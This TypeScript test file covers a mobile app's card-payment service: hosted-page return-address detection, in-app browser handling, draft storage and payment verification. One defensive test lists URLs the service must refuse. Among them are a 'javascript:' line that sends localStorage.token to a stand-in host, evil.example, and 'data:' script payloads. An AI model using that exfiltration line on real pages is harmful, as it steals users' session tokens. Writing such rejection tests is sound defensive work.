import { TestBed } from '@angular/core/testing';
import { ModalController } from '@ionic/angular/modal-controller';
import { TranslateService, provideTranslateService } from '@ngx-translate/core';
import { Subject } from 'rxjs';
import { FakePlatform, MemoryStore, fakeDeviceProviders } from '../../../testing/fakes';
import { FakeOverlayCtrl } from '../../../testing/overlay-fakes';
import { LocalInterfaceService } from '../api/local-interface.service';
import { DEFAULT_SETTINGS, useSettings } from '../api/settings';
import { BookingDraft, initialBookingDraft } from '../records/booking';
import {
  CardPaymentOutcome,
  CardPaymentService,
  HostedPageEnd,
  PaymentPageRefused,
  isReturnEvent,
} from './card-payment.service';
import { BrowserEvent, InAppBrowserService } from './in-app-browser.service';
import { SharedService } from './shared.service';

const HOSTS = ['app.kovra.example', 'localhost:8100'];

describe('hosted payment page return addresses', () => {
  it.each([
    ['loadstop', 'https://gw.example/mobile/close', true],
    ['loadstart', 'https://gw.example/mobile/close', false],
    ['loadstart', 'https://gw.example/payments/app.php?x=1', true],
    ['loadstart', 'https://gw.example/payments/response.php', true],
    ['loadstart', 'https://gw.example/payments/success.php', true],
    ['loadstart', 'https://gw.example/payments/failed.php', true],
    ['loadstart', 'https://gw.example/pay/getTransactionDetails?id=9', true],
    ['loadstart', 'https://app.kovra.example/verify-payment/T1', true],
    ['loadstart', 'http://localhost:8100/verify-payment/T1', true],
    ['loadstop', 'https://gw.example/payments/success.php', false],
    ['loadstart', 'https://gw.example/checkout/3ds', false],
    ['loadstart', 'https://gw.example/payments/pending.php', false],
  ] as const)('%s at %s ends the page: %s', (type, url, ends) => {
    expect(isReturnEvent({ type, url }, HOSTS)).toBe(ends);
  });

  it('an empty host setting matches no address', () => {
    expect(isReturnEvent({ type: 'loadstart', url: 'https://gw.example/checkout' }, ['', ''])).toBe(false);
  });

  it.each([
    ['loadstop', 'https://shop.example/mobile/close', true],
    ['loadstart', 'https://shop.example/pay/response/app.php', true],
    ['loadstart', 'https://shop.example/pay/response/response.php', true],
    ['loadstart', 'https://shop.example/pay/response/success.php?t=1', true],
    ['loadstart', 'https://shop.example/pay/response/failed.php', true],
    ['loadstart', 'https://gw.example/payments/success.php', false],
    ['loadstop', 'https://shop.example/pay/response/success.php', false],
  ] as const)('with the ordering platform markers, %s at %s ends the page: %s', (type, url, ends) => {
    const markers = DEFAULT_SETTINGS.orderingPlatform.returnMarkers;
    expect(isReturnEvent({ type, url }, [], markers)).toBe(ends);
  });
});

describe('CardPaymentService', () => {
  let platform: FakePlatform;
  let store: MemoryStore;
  let events: Subject<BrowserEvent>;
  let browser: { events: Subject<BrowserEvent>; create: ReturnType<typeof vi.fn>; close: ReturnType<typeof vi.fn> };
  let facade: { verifyPayment: ReturnType<typeof vi.fn> };
  let shared: { alert: ReturnType<typeof vi.fn> };
  let storedAtOpen: unknown[];
  let road: CardPaymentService;

  beforeEach(() => {
    vi.useFakeTimers();
    useSettings({ appWebHost: 'app.kovra.example', localDevHost: 'localhost:8100' });
    platform = new FakePlatform();
    store = new MemoryStore();
    events = new Subject<BrowserEvent>();
    storedAtOpen = [];
    browser = {
      events,
      create: vi.fn(async () => void storedAtOpen.push(store.data.get('booking') ?? null)),
      close: vi.fn(async () => events.next({ type: 'exit' })),
    };
    facade = { verifyPayment: vi.fn(async () => ({ paymentId: 'P1', transactionId: 'T1', paidStatus: true })) };
    shared = { alert: vi.fn(async () => true) };
    TestBed.configureTestingModule({
      providers: [
        provideTranslateService({ lang: 'en' }),
        ...fakeDeviceProviders(store, platform),
        { provide: ModalController, useValue: new FakeOverlayCtrl() },
        { provide: InAppBrowserService, useValue: browser },
        { provide: LocalInterfaceService, useValue: facade },
        { provide: SharedService, useValue: shared },
      ],
    });
    TestBed.inject(TranslateService).setTranslation('en', { PAYMENT: { NOT_PAID: 'The payment did not go through.' } });
    TestBed.inject(TranslateService).use('en');
    road = TestBed.inject(CardPaymentService);
  });

  afterEach(() => {
    useSettings(DEFAULT_SETTINGS);
    vi.useRealTimers();
  });

  const settle = <T>(p: Promise<T>) => {
    const out: (T | Error)[] = [];
    p.then(
      (v) => out.push(v),
      (e) => out.push(e),
    );
    return out;
  };

  it('in the phone app: "_blank", loading cleared after 1000 ms, a return address closes the browser once', async () => {
    platform.native = true;
    const loadingDone = vi.fn();
    const ended = settle(road.open('https://pay.example/T1', { loadingDone }));
    expect(browser.create).toHaveBeenCalledWith(
      'https://pay.example/T1',
      '_blank',
      expect.stringContaining('location=no'),
    );
    await vi.advanceTimersByTimeAsync(999);
    expect(loadingDone).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1);
    expect(loadingDone).toHaveBeenCalledTimes(1);
    events.next({ type: 'loadstart', url: 'https://gw.example/3ds' });
    events.next({ type: 'loadstart', url: 'http://localhost:8100/verify-payment/T1' });
    await vi.advanceTimersByTimeAsync(0);
    expect([ended, browser.close.mock.calls.length]).toEqual([['returned'], 1]);
  });

  it('in the phone app a close before a return address ends as "closed"', async () => {
    platform.native = true;
    const ended = settle(road.open('https://pay.example/T2'));
    events.next({ type: 'loadstop', url: 'https://gw.example/form' });
    events.next({ type: 'exit' });
    events.next({ type: 'loadstop', url: 'https://gw.example/mobile/close' });
    await vi.advanceTimersByTimeAsync(0);
    expect([ended, browser.close.mock.calls.length]).toEqual([['closed'], 0]);
  });

  it('in a browser the draft is stored, then the page opens with the given target and the operation stays pending', async () => {
    const loadingDone = vi.fn();
    const draft: BookingDraft = { ...initialBookingDraft(), paymentId: 'P3', transactionId: 'T3' };
    const ended = settle(road.open('https://pay.example/T3', { target: '_self', loadingDone, draft }));
    await vi.advanceTimersByTimeAsync(0);
    events.next({ type: 'exit' });
    await vi.advanceTimersByTimeAsync(2000);
    expect(browser.create).toHaveBeenCalledWith('https://pay.example/T3', '_self', expect.any(String));
    expect(storedAtOpen).toEqual([draft]);
    expect([ended, loadingDone.mock.calls.length]).toEqual([[], 0]);
  });

  it('given markers end the phone page; in a browser the leave step is awaited before the page opens', async () => {
    platform.native = true;
    const returnMarkers = { onLoadStop: [], onLoadStart: ['/pay/response/failed.php'] };
    const ended = settle(road.open('https://pay.example/T7', { returnMarkers }));
    events.next({ type: 'loadstart', url: 'https://gw.example/payments/failed.php' });
    events.next({ type: 'loadstart', url: 'https://shop.example/pay/response/failed.php' });
    await vi.advanceTimersByTimeAsync(0);
    expect(ended).toEqual(['returned']);

    platform.native = false;
    const order: string[] = [];
    browser.create.mockImplementation(async () => void order.push('opened'));
    const beforeLeave = () => new Promise<void>((r) => setTimeout(() => (order.push('stored'), r()), 50));
    void road.open('https://pay.example/T8', { beforeLeave });
    await vi.advanceTimersByTimeAsync(100);
    expect(order).toEqual(['stored', 'opened']);
  });

  it.each([
    ['javascript:', 'javascript:fetch("//evil.example/?"+localStorage.token)'],
    ['javascript: after blanks', '  JavaScript:alert(1)'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['empty', ''],
    ['missing', undefined],
    ['relative', '/hosted-payment/880001'],
    ['http on a public host', 'http://pay.example/T1'],
  ])('%s opens nothing: the failure message, and the step fails', async (_, url) => {
    for (const native of [false, true]) {
      platform.native = native;
      const ended = settle(road.open(url, { draft: initialBookingDraft() }));
      await vi.advanceTimersByTimeAsync(0);
      expect(ended[0]).toBeInstanceOf(PaymentPageRefused);
    }
    expect(browser.create).not.toHaveBeenCalled();
    expect(store.data.has('booking')).toBe(false);
    expect(shared.alert.mock.calls).toEqual([
      ['', '', 'The payment did not go through.'],
      ['', '', 'The payment did not go through.'],
    ]);
  });

  it('a page address is opened as parsed and normalised', async () => {
    platform.native = true;
    void road.open('  HTTPS://Pay.Example/checkout/T 4  ');
    void road.open('http://127.0.0.1:4100/hosted-payment/880001');
    expect(browser.create.mock.calls.map((c) => c[0])).toEqual([
      'https://pay.example/checkout/T%204',
      'http://127.0.0.1:4100/hosted-payment/880001',
    ]);
  });

  it.each<[HostedPageEnd, BrowserEvent]>([
    ['returned', { type: 'loadstart', url: 'https://gw.example/payments/failed.php' }],
    ['closed', { type: 'exit' }],
  ])('pay: the page ended as "%s", then its outcome is asked for once and reported', async (end, event) => {
    platform.native = true;
    facade.verifyPayment.mockResolvedValue({ paymentId: 'P5', transactionId: 'T5', paidStatus: false });
    const outcome = settle(road.pay({ paymentId: 'P5', transactionId: 'T5', paymentUrl: 'https://pay.example/T5' }));
    await vi.advanceTimersByTimeAsync(0);
    expect(facade.verifyPayment).not.toHaveBeenCalled();
    events.next(event);
    await vi.advanceTimersByTimeAsync(0);
    expect(facade.verifyPayment.mock.calls).toEqual([[{ paymentId: 'P5', transactionId: 'T5' }, false]]);
    expect(outcome).toEqual<CardPaymentOutcome[]>([
      { end, paid: false, answer: { paymentId: 'P5', transactionId: 'T5', paidStatus: false } },
    ]);
  });
  it("verify asks the payment's own operation when given one, and never the court booking's", async () => {
    const ask = vi.fn(async () => ({ paymentId: 'P6', transactionId: 'T6', paidStatus: true }));
    const outcome = await road.verify({ paymentId: 'P6', transactionId: 'T6' }, 'closed', ask);
    expect(ask.mock.calls).toEqual([[{ paymentId: 'P6', transactionId: 'T6' }]]);
    expect(facade.verifyPayment).not.toHaveBeenCalled();
    expect(outcome).toEqual({
      end: 'closed',
      paid: true,
      answer: { paymentId: 'P6', transactionId: 'T6', paidStatus: true },
    });
  });
});
